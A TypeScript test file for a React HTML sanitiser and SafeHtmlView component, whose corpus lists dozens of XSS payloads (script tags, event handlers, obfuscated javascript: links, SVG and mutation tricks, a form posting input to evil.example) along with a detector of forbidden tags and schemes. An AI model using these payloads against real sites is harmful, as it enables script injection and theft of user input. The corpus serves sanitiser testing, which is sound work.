/*
 * Runs a corpus of hostile HTML through `sanitizeHtml` and `SafeHtmlView` and expects no hazard in
 * the result, while ordinary content and allowed links stay. `hazards` is the measure for both: it
 * parses a text and lists what could act. The view's tests then send clicks with `tap` and read
 * from the returned event whether the browser's own action was stopped, and from the handler which
 * address it was given. The last group swaps elements for React views through a hook.
 */
import { render, screen } from '@testing-library/react';
import { SafeHtmlView, sanitizeHtml, type HtmlElementReplacer } from './safe_html_view';

/**
 * The flag the corpus sets if its code runs. It must be a `var`: `let` and `const` add no property
 * to the type of `globalThis`.
 */
declare global {
  var pwned: number | undefined;
}

// Each entry tries one way of running code, loading a document or style sheet, posting input or
// moving the page.
const HOSTILE: ReadonlyArray<readonly [string, string]> = [
  ['script', '<script>globalThis.pwned = 1</script><p>Pay here</p>'],
  ['script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['split script tag', '<scr<script>ipt>globalThis.pwned=1</scr</script>ipt>'],
  ['script in a template', '<template><script>globalThis.pwned=1</script></template>'],
  ['template inside a paragraph', '<p><template><img src="x" onerror="globalThis.pwned=1"></template></p>'],
  ['onerror', '<img src="x" onerror="globalThis.pwned = 1">'],
  ['mixed-case onerror', '<img src="x" OnError="globalThis.pwned=1">'],
  ['onclick and onmouseover', '<div onmouseover="globalThis.pwned=1" onclick="globalThis.pwned=1">hover</div>'],
  ['onload on body', '<body onload="globalThis.pwned=1">text</body>'],
  ['ontoggle', '<details open ontoggle="globalThis.pwned=1">x</details>'],
  ['onfocus with autofocus', '<input autofocus onfocus="globalThis.pwned=1">'],
  ['onerror on a media source', '<video><source onerror="globalThis.pwned=1"></video>'],
  ['javascript: link', '<a href="javascript:globalThis.pwned=1">Open</a>'],
  ['mixed-case javascript: link', '<a href="JaVaScRiPt:globalThis.pwned=1">Open</a>'],
  ['entity-encoded javascript: link', '<a href="&#106;avascript:globalThis.pwned=1">Open</a>'],
  ['javascript: link with a leading blank', '<a href=" javascript:globalThis.pwned=1">Open</a>'],
  ['javascript: link with a tab inside', '<a href="java\tscript:globalThis.pwned=1">Open</a>'],
  ['javascript: link with an encoded colon', '<a href="javascript&colon;globalThis.pwned=1">Open</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">Open</a>'],
  ['javascript: image map area', '<map name="m"><area href="javascript:globalThis.pwned=1" shape="rect" coords="0,0,9,9"></map>'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">data</a>'],
  ['base64 data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>'],
  ['data: frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['data: object', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['srcdoc', '<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>'],
  ['SVG script', '<svg><script>globalThis.pwned = 1</script><circle r="4"/></svg>'],
  ['SVG onload', '<svg onload="globalThis.pwned = 1"><rect width="4" height="4"/></svg>'],
  ['SVG foreign object', '<svg><foreignObject><img src="x" onerror="globalThis.pwned=1"></foreignObject></svg>'],
  ['SVG javascript: link', '<svg><a xlink:href="javascript:globalThis.pwned=1"><text>tap</text></a></svg>'],
  ['SVG animated href', '<svg><animate attributeName="href" to="javascript:globalThis.pwned=1"/></svg>'],
  ['SVG set of an event attribute', '<svg><set attributeName="onload" to="globalThis.pwned=1"/></svg>'],
  ['SVG use of a data: document', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)></svg>#x"/></svg>'],
  ['form', '<form action="javascript:globalThis.pwned=1"><button>Go</button></form>'],
  ['form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="pin"></form>'],
  ['formaction', '<button formaction="javascript:globalThis.pwned=1">Go</button>'],
  ['style element', '<style>@import "https://evil.example/x.css"; body { display: none }</style>'],
  ['style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['base', '<base href="https://evil.example/">'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['javascript: iframe', '<iframe src="javascript:globalThis.pwned=1"></iframe>'],
  ['frameset', '<frameset><frame src="https://evil.example/"></frameset>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:globalThis.pwned=1">'],
  ['object', '<object data="javascript:globalThis.pwned=1"></object>'],
  ['embed', '<embed src="javascript:globalThis.pwned=1">'],
  ['mutation through math and style', '<math><mtext><table><mglyph><style><img src=x onerror=globalThis.pwned=1></style></mglyph></table></mtext></math>'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=globalThis.pwned=1>"></noscript>'],
];

/**
 * Names are in lower case because `hazards` lowers a tag before the lookup; SVG keeps the capital
 * in foreignObject. A template is listed itself because `querySelectorAll` does not look into its
 * content.
 */
const FORBIDDEN = new Set(['script', 'foreignobject', 'iframe', 'frame', 'frameset', 'object', 'embed', 'form', 'input', 'button', 'meta', 'base', 'style', 'link', 'template']);
/**
 * `to`, `from` and `values` are here because an SVG animation can write them into another
 * attribute, such as a link's address. The anchors keep names that merely contain one of these
 * words, such as data-id, from matching.
 */
const URL_ATTRIBUTES = /^(href|xlink:href|src|action|formaction|data|to|from|values|poster|background)$/i;

/** What in the HTML could run code, load a document or style sheet, post input or move the page. */
function hazards(html: string): string[] {
  // The text is parsed again instead of searched, so the check sees the elements and decoded
  // attributes a page would get from it, also where the parser rearranges broken markup.
  const host = document.createElement('div');
  host.innerHTML = html;
  const found: string[] = [];
  for (const element of host.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    if (FORBIDDEN.has(tag)) found.push(tag);
    for (const attribute of element.attributes) {
      // Tabs and line breaks inside a scheme are ignored when a browser reads an address, so
      // "java\tscript:" has to be compared without them. Encoded letters and colons are already
      // decoded by the parser.
      const value = attribute.value.replace(/\s/g, '');
      if (/^on/i.test(attribute.name)) found.push(`${tag}[${attribute.name}]`);
      if (attribute.name === 'srcdoc') found.push(`${tag}[srcdoc]`);
      // A data: picture would be reported too, although the sanitiser is expected to keep it. An
      // entry with one as an `img` source would therefore fail the corpus test.
      if (URL_ATTRIBUTES.test(attribute.name) && /^(javascript|vbscript|data):/i.test(value)) found.push(`${tag}[${attribute.name}=${attribute.value}]`);
      // Catches an animation by its target: the attribute it names would receive the address or
      // the handler while the page is shown.
      if (/^(attributename)$/i.test(attribute.name) && /^(on|href)/i.test(value)) found.push(`${tag}[${attribute.name}=${attribute.value}]`);
    }
  }
  return found;
}

// Without the reset, a flag set in one test would be blamed on a later one.
beforeEach(() => {
  globalThis.pwned = undefined;
});

describe('sanitizeHtml', () => {
  it.each(HOSTILE)('leaves nothing that runs or loads: %s', (_name, html) => {
    // The raw "onerror" entry, for example, gives `img[onerror]`; after sanitising the list has to
    // be empty. Comparing with an empty array makes a failure name what was left.
    expect(hazards(sanitizeHtml(html))).toEqual([]);
  });

  it('finds the hazards it looks for in the raw corpus, so the check above can fail', () => {
    // An entry without a finding in its raw form proves nothing in the test above, so their number
    // is capped. Body and frameset tags are such a case: the parser drops them inside a div.
    const unsafe = HOSTILE.filter(([, html]) => hazards(html).length > 0).map(([name]) => name);
    // Only the mutation tricks look harmless before the parser rewrites them.
    expect(HOSTILE.length - unsafe.length).toBeLessThanOrEqual(3);
  });

  it('keeps ordinary text, lists, tables, pictures, SVG drawings and allowed links', () => {
    const clean = sanitizeHtml(
      '<h2 style="color: red">Win</h2><p><b>Step 1</b></p><ol><li>Dial</li></ol><table><tr><td>1</td></tr></table>' +
        '<img src="https://cdn.example/a.png" alt="a"><img src="data:image/png;base64,iVBORw0KGgo=" alt="b">' +
        '<svg viewBox="0 0 4 4"><circle r="2"/></svg><a href="https://help.example">help</a><a href="/promotions">promos</a>' +
        '<a href="tel:+264811234567">call</a><a href="mailto:pay@example.com">mail</a><a href="#top">top</a>',
    );
    // Fragments are matched instead of the whole text, because serialising changes harmless
    // details: the self-closed circle comes back with an end tag, and the table gains a tbody.
    for (const kept of [
      '<h2 style="color: red">Win</h2>',
      '<b>Step 1</b>',
      '<li>Dial</li>',
      '<td>1</td>',
      'src="https://cdn.example/a.png"',
      'src="data:image/png;base64,iVBORw0KGgo="',
      '<circle r="2"></circle>',
      'href="https://help.example"',
      'href="/promotions"',
      'href="tel:+264811234567"',
      'href="mailto:pay@example.com"',
      'href="#top"',
    ]) {
      expect(clean).toContain(kept);
    }
  });

  // The extra schemes are taken at their word: "copy" opens copy: links, and even "javascript" is
  // kept once listed. What the caller passes therefore decides which addresses can reach its
  // handler.
  it.each([
    ['copy://ACC-1', [], false],
    ['copy://ACC-1', ['copy'], true],
    ['intent://pay#Intent;end', [], false],
    ['sms:123', [], false],
    ['ftp://files.example/a', [], false],
    ['javascript:alert(1)', ['javascript'], true],
  ] as const)('a link to %s with the extra schemes %j is kept: %s', (href, schemes, kept) => {
    // Looks for the attribute, not the link, since a refused address may leave the `a` element and
    // its text in place.
    expect(sanitizeHtml(`<a href="${href}">x</a>`, schemes).includes('href=')).toBe(kept);
  });
});

/**
 * `bubbles` lets the click reach a listener on an enclosing element, and without `cancelable` a
 * call to `preventDefault` would leave `defaultPrevented` false. The event is returned so that the
 * caller can read it.
 */
function tap(element: Element, init: MouseEventInit = {}): MouseEvent {
  const event = new MouseEvent('click', { bubbles: true, cancelable: true, ...init });
  element.dispatchEvent(event);
  return event;
}

describe('SafeHtmlView', () => {
  it('shows the hostile corpus with nothing that runs, and no tap moves the page', () => {
    const onLinkTap = vi.fn();
    // Joined, the entries are parsed as one text, so markup left open in one can reach into the
    // next, which the single-entry tests do not cover.
    const { container } = render(<SafeHtmlView html={HOSTILE.map(([, html]) => html).join('\n')} onLinkTap={onLinkTap} />);
    const where = window.location.href;
    for (const element of container.querySelectorAll('*')) {
      const event = tap(element);
      // `closest` starts at the element itself, so both a link and anything inside it must have
      // its click stopped.
      if (element.closest('a, area') !== null) expect(event.defaultPrevented).toBe(true);
    }
    expect(globalThis.pwned).toBeUndefined();
    expect(hazards(container.innerHTML)).toEqual([]);
    expect(window.location.href).toBe(where);
    // Guards against passing by showing nothing: the paragraph next to the first script has to
    // survive.
    expect(screen.getByText('Pay here')).toBeInTheDocument();
  });

  // The rows tap text inside HTML and SVG links, where the address sits on an enclosing element in
  // three of the four cases and under the older `xlink:href` name in one.
  it.each([
    ['an HTML link', '<p><a href="https://help.example/pay"><span>tap me</span></a></p>', 'https://help.example/pay'],
    ['an in-app path', '<a href="/promotions/summer%20fun">tap me</a>', '/promotions/summer%20fun'],
    ['an SVG link', '<svg><a href="https://help.example/svg"><text>tap me</text></a></svg>', 'https://help.example/svg'],
    ['an old SVG link', '<svg><a xlink:href="https://help.example/old"><text>tap me</text></a></svg>', 'https://help.example/old'],
  ])('hands %s to the handler without moving the page', (_name, html, href) => {
    const onLinkTap = vi.fn();
    render(<SafeHtmlView html={html} onLinkTap={onLinkTap} />);
    const event = tap(screen.getByText('tap me'));
    expect(event.defaultPrevented).toBe(true);
    // One call with one argument, the address as written: the in-app path is neither made absolute
    // nor is its %20 decoded.
    expect(onLinkTap.mock.calls).toEqual([[href]]);
  });

  it('hands a tapped image map area to the handler', () => {
    const onLinkTap = vi.fn();
    const { container } = render(<SafeHtmlView html='<map name="m"><area href="https://help.example/area" shape="rect" coords="0,0,9,9" alt="area"></map>' onLinkTap={onLinkTap} />);
    // Found by its tag, as an area has no text to search for.
    const event = tap(container.querySelector('area')!);
    expect(event.defaultPrevented).toBe(true);
    expect(onLinkTap.mock.calls).toEqual([['https://help.example/area']]);
  });

  // A handler may be missing, throw at once or return a promise that rejects. In each case the
  // click must be stopped, so stopping it cannot depend on the handler's success.
  it.each([
    ['no handler', undefined],
    ['a handler that throws', () => { throw new Error('broken'); }],
    ['a handler that rejects', () => Promise.reject(new Error('broken'))],
  ])('with %s a tapped link opens nothing and nothing is left unhandled', async (_name, onLinkTap) => {
    render(<SafeHtmlView html='<a href="https://help.example">tap me</a>' onLinkTap={onLinkTap} />);
    expect(tap(screen.getByText('tap me')).defaultPrevented).toBe(true);
    expect(tap(screen.getByText('tap me'), { button: 1 }).defaultPrevented).toBe(true);
    // An unhandled rejection would fail the run.
    await new Promise((resolve) => setTimeout(resolve, 0));
  });

  it('refuses a middle click, which would open the link in another tab', () => {
    render(<SafeHtmlView html='<a href="https://help.example">tap me</a>' />);
    // Browsers report a middle click as `auxclick`, not `click`, so `tap` cannot stand in for it
    // and a listener for clicks alone would miss it.
    const event = new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 });
    screen.getByText('tap me').dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
  });

  // Going up from the tapped paragraph without a limit would end at the caller's "/outer" link.
  // Both expectations hold only if the search for a link stops at the view.
  it('leaves taps outside links, and a link of the caller around the view, alone', () => {
    const onLinkTap = vi.fn();
    render(
      <a href="/outer">
        <SafeHtmlView html="<p>plain text</p>" onLinkTap={onLinkTap} />
      </a>,
    );
    expect(tap(screen.getByText('plain text')).defaultPrevented).toBe(false);
    expect(onLinkTap).not.toHaveBeenCalled();
  });

  // Sanitising takes the address but the text stays tappable. The click is still stopped, and the
  // handler is not called with an empty or missing address.
  it('hands no address for a link whose address was removed', () => {
    const onLinkTap = vi.fn();
    render(<SafeHtmlView html='<a href="javascript:globalThis.pwned=1">tap me</a>' onLinkTap={onLinkTap} />);
    expect(tap(screen.getByText('tap me')).defaultPrevented).toBe(true);
    expect(onLinkTap).not.toHaveBeenCalled();
  });

  // HTML of which nothing is left must not even leave its wrapper, which could otherwise take up
  // room in the caller's layout.
  it.each(['', '   ', '<script>globalThis.pwned=1</script>', '<style>p{}</style>'])('shows nothing for %j', (html) => {
    const { container } = render(<SafeHtmlView html={html} testId="html" />);
    expect(container.querySelector('[data-testid="html"]')).toBeNull();
  });

  it('puts the base text style on the view and tells the plain column from the scrolling view', () => {
    const { rerender } = render(<SafeHtmlView html="<p>text</p>" textStyle={{ color: 'rgb(1, 2, 3)', fontSize: '12px' }} testId="html" />);
    // Read before the second render, because React may reuse the same element and change its class
    // in place.
    const scrolling = screen.getByTestId('html').className;
    expect(screen.getByTestId('html')).toHaveStyle({ color: 'rgb(1, 2, 3)', fontSize: '12px' });
    rerender(<SafeHtmlView html="<p>text</p>" plainColumn testId="html" />);
    expect(screen.getByTestId('html').className).not.toBe(scrolling);
  });
});

describe('SafeHtmlView element replacing', () => {
  // A card holding a picture, a text block and a claim button is drawn by a view of its own.
  const CARD =
    '<div id="outer"><section id="card"><img src="https://cdn.example/card.png"><div class="text-style"><b>50 free spins</b></div>' +
    '<span class="claim-button"> claim </span></section></div><p id="below">after the card</p>';

  // Takes an element only if picture, text and button are all found among its descendants.
  // Returning undefined leaves the element as HTML, and the hook is then asked about its children.
  const composedCard: HtmlElementReplacer = (element) => {
    const picture = element.querySelector('img[src]');
    const text = element.querySelector('.text-style');
    const button = element.querySelector('.claim-button');
    if (picture === null || text === null || button === null) return undefined;
    // The text block goes through a `SafeHtmlView` of its own, so views can be nested. The
    // button's " claim " is trimmed and raised to "CLAIM", the name the test looks for.
    return (
      <div data-testid="composed" data-picture={picture.getAttribute('src') ?? ''}>
        <SafeHtmlView html={text.outerHTML} plainColumn />
        <button type="button">{button.textContent?.trim().toUpperCase()}</button>
      </div>
    );
  };

  it('asks parents before their children and replaces the outermost element the hook takes', () => {
    const asked: string[] = [];
    const hook: HtmlElementReplacer = (element) => {
      // Records the order of the questions before delegating, by id where there is one and
      // otherwise by tag.
      asked.push(element.id || element.tagName.toLowerCase());
      return composedCard(element);
    };
    const { container } = render(<SafeHtmlView html={CARD} replaceElement={hook} />);
    // "outer" holds all three parts, so it is replaced and nothing inside it is asked about.
    expect(asked).toEqual(['outer', 'below']);
    const composed = screen.getByTestId('composed');
    expect(composed).toHaveAttribute('data-picture', 'https://cdn.example/card.png');
    expect(screen.getByText('50 free spins').tagName).toBe('B');
    expect(screen.getByRole('button', { name: 'CLAIM' })).toBeInTheDocument();
    // The element is exchanged as a whole; its view is not placed inside it.
    expect(container.querySelector('#outer')).toBeNull();
    // The view stands where the element stood: before the paragraph that followed it.
    expect(composed.compareDocumentPosition(screen.getByText('after the card')) & Node.DOCUMENT_POSITION_FOLLOWING).toBeTruthy();
  });

  it('renders an element the hook leaves as ordinary HTML', () => {
    // There is no claim button here, so the hook gives undefined for the outer div and again for
    // each element below it.
    const { container } = render(<SafeHtmlView html='<div><img src="https://cdn.example/a.png"><div class="text-style">only text</div></div>' replaceElement={composedCard} />);
    expect(screen.queryByTestId('composed')).toBeNull();
    expect(container.querySelector('.text-style')).toHaveTextContent('only text');
  });

  it('places several views in document order and catches link taps inside them', () => {
    const onLinkTap = vi.fn();
    const hook: HtmlElementReplacer = (element) =>
      element.tagName === 'ARTICLE' ? <a href={`https://help.example/${element.id}`}>{`view ${element.id}`}</a> : undefined;
    render(<SafeHtmlView html='<article id="one"></article><p>between</p><article id="two"></article>' replaceElement={hook} onLinkTap={onLinkTap} />);
    const one = screen.getByText('view one');
    const two = screen.getByText('view two');
    // `compareDocumentPosition` returns a set of bits, so the one for "following" is masked out
    // instead of comparing the number.
    expect(one.compareDocumentPosition(two) & Node.DOCUMENT_POSITION_FOLLOWING).toBeTruthy();
    // This link was drawn by the hook, not by the HTML, and its taps are still expected to go
    // through the same handler.
    expect(tap(two).defaultPrevented).toBe(true);
    expect(onLinkTap.mock.calls).toEqual([['https://help.example/two']]);
  });

  it('offers the hook only sanitised elements', () => {
    const seen: string[] = [];
    // `void` discards the length that `push` returns; a number would otherwise be the hook's
    // answer in place of undefined.
    render(<SafeHtmlView html='<div onclick="globalThis.pwned=1"><script>globalThis.pwned=1</script><p>x</p></div>' replaceElement={(element) => void seen.push(element.outerHTML)} />);
    // The script and the onclick are gone before the first question, and the parent comes before
    // its child.
    expect(seen).toEqual(['<div><p>x</p></div>', '<p>x</p>']);
  });

  it('follows new HTML', () => {
    // The same hook is passed to both renders, so the HTML alone is what changes.
    const hook: HtmlElementReplacer = (element) => (element.tagName === 'ARTICLE' ? <i>{`view ${element.id}`}</i> : undefined);
    const { rerender } = render(<SafeHtmlView html='<article id="one"></article>' replaceElement={hook} />);
    expect(screen.getByText('view one')).toBeInTheDocument();
    // The article moves from first to second place, so the spot for its view has to be found
    // again; keeping the old one would put it before the intro or leave "view one" behind.
    rerender(<SafeHtmlView html='<p>intro</p><article id="two"></article>' replaceElement={hook} />);
    expect(screen.queryByText('view one')).toBeNull();
    expect(screen.getByText('view two')).toBeInTheDocument();
    expect(screen.getByText('intro')).toBeInTheDocument();
  });
});
